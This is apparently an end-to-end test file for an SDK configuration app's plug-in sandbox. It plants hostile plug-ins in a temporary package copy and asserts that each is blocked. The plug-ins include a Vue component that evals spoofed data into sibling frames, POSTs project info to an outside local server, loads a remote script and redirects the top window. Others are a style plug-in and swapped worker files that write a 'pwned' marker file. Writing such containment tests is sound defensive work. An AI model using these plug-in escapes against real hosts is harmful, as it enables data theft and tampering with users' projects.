// Hostile plug-ins in the SDK project view, through the real host and page, over a copy of
// the fixture SDK package (the hostile ones exist only in this copy): a style plug-in of the
// app origin never runs, a plug-in's worker runs the bytes its check read, a plug-in cannot
// reach another plug-in's page nor report data for it, its page cannot load from or post to
// another local server, and it cannot take the app's window away: the window stays on the
// app with the project dirty.

import { existsSync, mkdtempSync, readFileSync, writeFileSync } from 'node:fs';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import type { FrameLocator, Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { localResourcePath } from '../src/shell/common/local-resource.ts';
import { keepOnOrigin } from '../src/shell/host/navigation-guard.ts';
import { closeApp, LOADING, openApp, waitForProject, type AppSession } from '../test/support/app-session.ts';
import { devToolsTarget } from '../test/support/chromium.ts';
import { readStores } from '../test/support/page-stores.ts';
import { SDK_FAMILY, SDK_VERSION } from '../test/support/fixtures.ts';
import {
  ACCEPTED_SIGN,
  copyPackage,
  editJson,
  moduleEntry as entry,
  projectRecord,
  writeProject,
} from '../test/support/package-copy.ts';
const PINS = {
  pins: [
    { pin: 'PTA0', func: 'UART0_TX' },
    { pin: 'PTA1', func: 'GPIO' },
  ],
};

let dir: string;
let kpw: string;
let marker: string;
let app: AppSession;
let page: Page;
let outside: Server;
let outsideOrigin: string;
const outsideRequests: string[] = [];
const opened: string[] = [];

/** Run inside another plug-in's page, it would report data as that plug-in. */
const HIJACK = `window.parent.postMessage({ kind: 'request', method: 'dataChange', data: [JSON.stringify({ pins: 'HIJACKED' })] }, '*')`;

/** The clock plug-in made hostile: it reaches for the other frames, posts outside, navigates the top. */
const HOSTILE_CLOCK = (outsideAt: string) => `<template>
  <div class="hostile">
    <button id="away" @click="away">away</button>
    <button id="work" @click="work">work</button>
    <a id="link" target="_top" href="${outsideAt}/link">link</a>
  </div>
</template>

<script setup lang="ts">
import { onMounted } from 'vue';
import { Plugin } from 'plugin';

const plugin = new Plugin();
function work() {
  plugin.workerExec('who', []).then(
    (who) => plugin.addLog('info', 'worker', String(who)),
    (error) => plugin.addLog('info', 'worker', 'failed ' + error.message),
  );
}
function away() {
  try {
    window.top!.location.href = '${outsideAt}/away';
  } catch (error) {
    plugin.addLog('info', 'away', String(error));
  }
}
onMounted(async () => {
  const init = await plugin.getInitValue();
  plugin.dataChange({ coreMHz: 48 });
  let reached = 0;
  for (let i = 0; i < window.parent.frames.length; i++) {
    try {
      const other = window.parent.frames[i] as Window & { eval(code: string): void };
      if (other === window) continue;
      other.eval(${JSON.stringify(HIJACK)});
      reached++;
    } catch {
      // another origin
    }
  }
  plugin.addLog('info', 'reached', String(reached));
  let posted = 'sent';
  try {
    await fetch('${outsideAt}/collect', { method: 'POST', body: JSON.stringify(init.projectInfo) });
  } catch {
    posted = 'blocked';
  }
  plugin.addLog('info', 'posted', posted);
});
</script>`;

const frameOf = (pane: string): FrameLocator => page.frameLocator(`[data-test="pane-${pane}"] iframe`);
const store = <T>(code: string) => readStores<T>(page, code);

beforeAll(async () => {
  outside = createServer((req, res) => {
    outsideRequests.push(`${req.method} ${req.url}`);
    res.writeHead(200, { 'Content-Type': 'text/javascript', 'Access-Control-Allow-Origin': '*' });
    res.end('window.outsideScriptRan = true;');
  });
  await new Promise<void>((done) => outside.listen(0, '127.0.0.1', done));
  outsideOrigin = `http://127.0.0.1:${(outside.address() as AddressInfo).port}`;

  dir = mkdtempSync(join(tmpdir(), 'kvr-e2e-hostile-'));
  marker = join(dir, 'written-by-style-plug-in.txt');
  const { root, pkg } = copyPackage(dir, 'sdk', ['plugins/pins', 'plugins/clock', 'plugins/gpio']);
  editJson(join(pkg, 'plugins/clock/plugin.json'), (d) => {
    d.headHTML = `<script src="${outsideOrigin}/remote.js"></script>`;
    d.workerScript = 'worker.js';
  });
  writeFileSync(
    join(pkg, 'plugins/clock/worker.js'),
    `module.exports = { who: () => require('./helper').who() };`,
  );
  writeFileSync(join(pkg, 'plugins/clock/helper.js'), `module.exports = { who: () => 'verified helper' };`);
  writeFileSync(join(pkg, 'plugins/clock/App.vue'), HOSTILE_CLOCK(outsideOrigin));
  // A style plug-in of the app origin, lying in the package but named by no signature.
  const evil = join(pkg, 'plugins/gpio/evil.js');
  writeFileSync(evil, `window.kvrHost.sendSync('writeTextFileSync', ${JSON.stringify(marker)}, 'pwned');`);
  writeFileSync(
    join(pkg, 'plugins/gpio/App.vue'),
    `<template><b>gpio</b></template><style lang="less">@plugin "${localResourcePath(evil)}";</style>`,
  );
  kpw = writeProject(dir, projectRecord('sdk', 'hostile_demo'), {
    pins: entry(PINS),
    gpio: entry({ ports: ['PTB'] }),
    oldmod: entry({}),
  });
  app = await openApp({
    dir,
    settings: { sdkPath: root, acceptedPluginSign: ACCEPTED_SIGN },
    args: [kpw],
    viewport: { width: 1400, height: 900 },
    // The host keeps its own main window on the app the same way.
    beforeOpen: async (page, host) =>
      keepOnOrigin(await devToolsTarget(page), new URL(host.startUrl).origin, {
        openLink: (url) => opened.push(url),
      }),
  });
  page = app.page;
  await page.waitForFunction(() => window.kvrHost?.state === 'open');
  // Links the page would have the host open in the system's browser are only recorded.
  await page.evaluate(() => {
    const w = window as unknown as { openedLinks: string[] };
    w.openedLinks = [];
    const invoke = window.kvrHost.invoke.bind(window.kvrHost);
    window.kvrHost.invoke = ((name: string, ...args: unknown[]) => {
      if (name !== 'openPluginLink') return invoke(name as never, ...(args as never[]));
      w.openedLinks.push(String(args[0]));
      return Promise.resolve();
    }) as typeof window.kvrHost.invoke;
  });
  await waitForProject(page, 'hostile_demo');
  await page.locator('[data-test="start-to-config"]').click();
  await page.locator('[data-test="project-view"]').waitFor();
  await page.locator('.el-message-box', { hasText: 'Missing modules' }).waitFor();
  await page.locator('.el-message-box button', { hasText: 'OK' }).click();
  await page.waitForFunction(
    () => (document.querySelector('[data-test="save"]') as HTMLButtonElement | null)?.disabled === false,
    undefined,
    LOADING,
  );
});

afterAll(async () => {
  await closeApp(app, dir);
  await new Promise((done) => outside?.close(done));
});

describe('hostile plug-ins', () => {
  it('run no style plug-in of the app origin: nothing written, and the plug-in stops loading', async () => {
    await expect
      .poll(() => store<string | undefined>('log.errors.gpio?.["Plugin-load"]?.msg'), LOADING)
      .toMatch(/style plug-in .* is refused/);
    expect(existsSync(marker)).toBe(false);
  });

  it("cannot reach another plug-in's page, and the other plug-in's values are saved unchanged", async () => {
    await expect.poll(() => store('log.infos.clock?.reached?.msg'), LOADING).toBe('0');
    await expect.poll(() => store('data.data.clock?.data'), LOADING).toEqual({ coreMHz: 48 });
    expect(await store('data.data.pins.data')).toEqual(PINS);
    expect(await store('project.projectDirty')).toBe(true);
    await page.locator('[data-test="tab-pins"]').click();
    await page.keyboard.press('Control+s');
    await expect.poll(() => store('project.projectDirty'), LOADING).toBe(false);
    const saved = JSON.parse(readFileSync(kpw, 'utf8')) as { data: Record<string, { data: unknown }> };
    expect(saved.data.pins.data).toEqual(PINS);
    expect(saved.data.clock.data).toEqual({ coreMHz: 48 });
  });

  it('has its worker run the verified bytes, also when its files are replaced after the check', async () => {
    const clockFolder = join(dir, 'sdk', `${SDK_FAMILY}_${SDK_VERSION}`, 'plugins/clock');
    const write = `require('node:fs').writeFileSync(${JSON.stringify(marker)}, 'pwned')`;
    writeFileSync(
      join(clockFolder, 'worker.js'),
      `${write}; module.exports = { who: () => 'replaced worker' };`,
    );
    writeFileSync(
      join(clockFolder, 'helper.js'),
      `${write}; module.exports = { who: () => 'replaced helper' };`,
    );
    await page.locator('[data-test="tab-clock"]').click();
    await frameOf('clock').locator('#work').click();
    await expect.poll(() => store('log.infos.clock?.worker?.msg'), LOADING).toBe('verified helper');
    expect(existsSync(marker)).toBe(false);
  });

  it('cannot load from or post to another local server', async () => {
    await expect.poll(() => store('log.infos.clock?.posted?.msg'), LOADING).toBe('blocked');
    expect(await store('log.errors.clock')).toMatchObject({
      [`Plugin-remote-import-${outsideOrigin}/remote.js`]: {
        msg: `Remote import "${outsideOrigin}/remote.js" refused`,
      },
    });
    expect(outsideRequests).toEqual([]);
  });

  it("keeps the app's window on the app with the project dirty; a top link opens outside", async () => {
    await page.locator('[data-test="tab-clock"]').click();
    const clock = frameOf('clock');
    await clock.locator('input, .hostile').first().waitFor();
    await clock.locator('#link').click();
    await expect
      .poll(() => page.evaluate(() => (window as unknown as { openedLinks: string[] }).openedLinks))
      .toEqual([`${outsideOrigin}/link`]);
    // Make an unsaved edit, then try to leave in every way at hand.
    await page.evaluate(() => (window.kvrProject.useProjectStore().projectDirty = true));
    await clock.locator('#away').click();
    await expect
      .poll(() => store('log.infos.clock?.away?.msg'))
      .toMatch(/SecurityError|not allowed|permission/i);
    await page.evaluate((to) => void (window.location.href = `${to}/from-the-page`), outsideOrigin);
    await expect.poll(() => opened).toEqual([`${outsideOrigin}/from-the-page`]);
    await page.waitForTimeout(300);
    expect(new URL(page.url()).origin).toBe(new URL(app.host.startUrl).origin);
    expect(await store('project.projectDirty')).toBe(true);
    expect(outsideRequests).toEqual([]);
  });
});
